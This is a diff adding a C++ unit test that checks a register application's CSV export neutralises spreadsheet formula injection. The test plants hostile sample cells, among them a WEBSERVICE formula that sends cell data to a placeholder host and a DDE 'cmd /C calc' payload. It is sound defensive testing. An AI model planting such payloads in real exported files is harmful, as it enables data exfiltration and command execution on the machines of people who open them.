@@ -4,6 +4,7 @@
 #include "window/form_driver.h"
 
 #include "platform/qt_conversions.h"
+#include "register/register_csv.h"
 #include "register_store/register_store.h"
 #include "support/csv_reader.h"
 #include "support/qt_messages.h"
@@ -278,6 +279,73 @@ TEST(Register, PrintTimesAreShownAndFilteredInLocalTime) {
     };
     f.Form->N7->trigger();
     EXPECT_EQ(f.Desktop.DialogsShown, 1);
+}
+
+// Texts a spreadsheet program would run as formulas, typed into the window or written into a
+// shared register by anyone, are exported with an apostrophe in front; every other cell, the
+// figures among them, as the table shows it.
+TEST(Register, ExportKeepsFormulasFromRunning) {
+    const QString hyperlink = QStringLiteral("=HYPERLINK(\"http://x.example\";\"Каримов\")");
+    const QString phone = QStringLiteral("+998 71 123-45-67");
+    const QString sum = QStringLiteral("@SUM(A1:A9)");
+    const QString command = QStringLiteral("-2+3+cmd|' /C calc'!A0");
+    const QString webService = QStringLiteral("=WEBSERVICE(\"http://x.example/\"&A1)");
+    // What no entry of the window takes: another workstation's program wrote them.
+    const QString tab = QStringLiteral("\t=1+1"), carriageReturn = QStringLiteral("\r=2+2");
+    const QStringList hostile{hyperlink, phone, sum, command, webService, tab, carriageReturn};
+
+    TRegisterFixture f;
+    f.PrintFor(hyperlink, phone);
+    f.PrintFor(sum, command);
+    f.PrintFor(kKarimov, kKarimovRequisites);
+    ASSERT_TRUE(f.Desktop.Errors.isEmpty()) << f.Desktop.Errors.join(' ').toStdString();
+    {
+        QSqlDatabase db =
+            QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("planted"));
+        db.setDatabaseName(RegisterConnectionFromSettings().Database);
+        ASSERT_TRUE(db.open());
+        QSqlQuery q(db);
+        q.prepare(QStringLiteral("UPDATE policies SET notary_name = ?, notary_requisites = ? "
+                                 "WHERE id = (SELECT MAX(id) FROM policies)"));
+        q.addBindValue(tab);
+        q.addBindValue(carriageReturn);
+        ASSERT_TRUE(q.exec());
+        db.close();
+    }
+    QSqlDatabase::removeDatabase(QStringLiteral("planted"));
+    QTemporaryDir exportDir;
+    f.Desktop.SaveAs = exportDir.filePath(QStringLiteral("march.csv"));
+
+    f.Desktop.OnDialog = [&](QDialog& shown) {
+        auto& w = dynamic_cast<TRegisterWindow&>(shown);
+        QAbstractItemModel& table = *w.Table->model();
+        EXPECT_TRUE(table.setData(table.index(1, kNoteColumn), webService));
+        w.ExportShown();
+        QFile csv(f.Desktop.SaveAs);
+        EXPECT_TRUE(csv.open(QIODevice::ReadOnly));
+        const auto rows = ReadCsv(FromUtf8(csv.readAll().mid(3).toStdString()));
+        EXPECT_EQ(rows.size(), 4u);
+        QStringList guarded;
+        for (std::size_t row = 1; row < rows.size(); ++row) {
+            for (int column = 0; column < table.columnCount(); ++column) {
+                const QString shownText =
+                    table.index(static_cast<int>(row) - 1, column).data().toString();
+                const bool formula = hostile.contains(shownText);
+                guarded << (formula ? shownText : QString());
+                EXPECT_EQ(QString::fromStdU16String(rows[row].at(static_cast<std::size_t>(column))),
+                          formula ? u'\'' + shownText : shownText)
+                    << row << "," << column;
+            }
+            EXPECT_EQ(rows[row].at(kPremiumColumn), u"2230000");
+        }
+        guarded.removeAll(QString());
+        EXPECT_EQ(guarded.size(), hostile.size()) << guarded.join(u'|').toStdString();
+        return false;
+    };
+    f.Form->N7->trigger();
+    EXPECT_EQ(f.Desktop.DialogsShown, 1);
+    EXPECT_TRUE(f.Desktop.Errors.isEmpty()) << f.Desktop.Errors.join(' ').toStdString();
+    EXPECT_TRUE(f.Desktop.Messages.isEmpty()) << f.Desktop.Messages.join(' ').toStdString();
 }
 
 // A record that calculates to other figures today (a changed rule) is opened with a word.
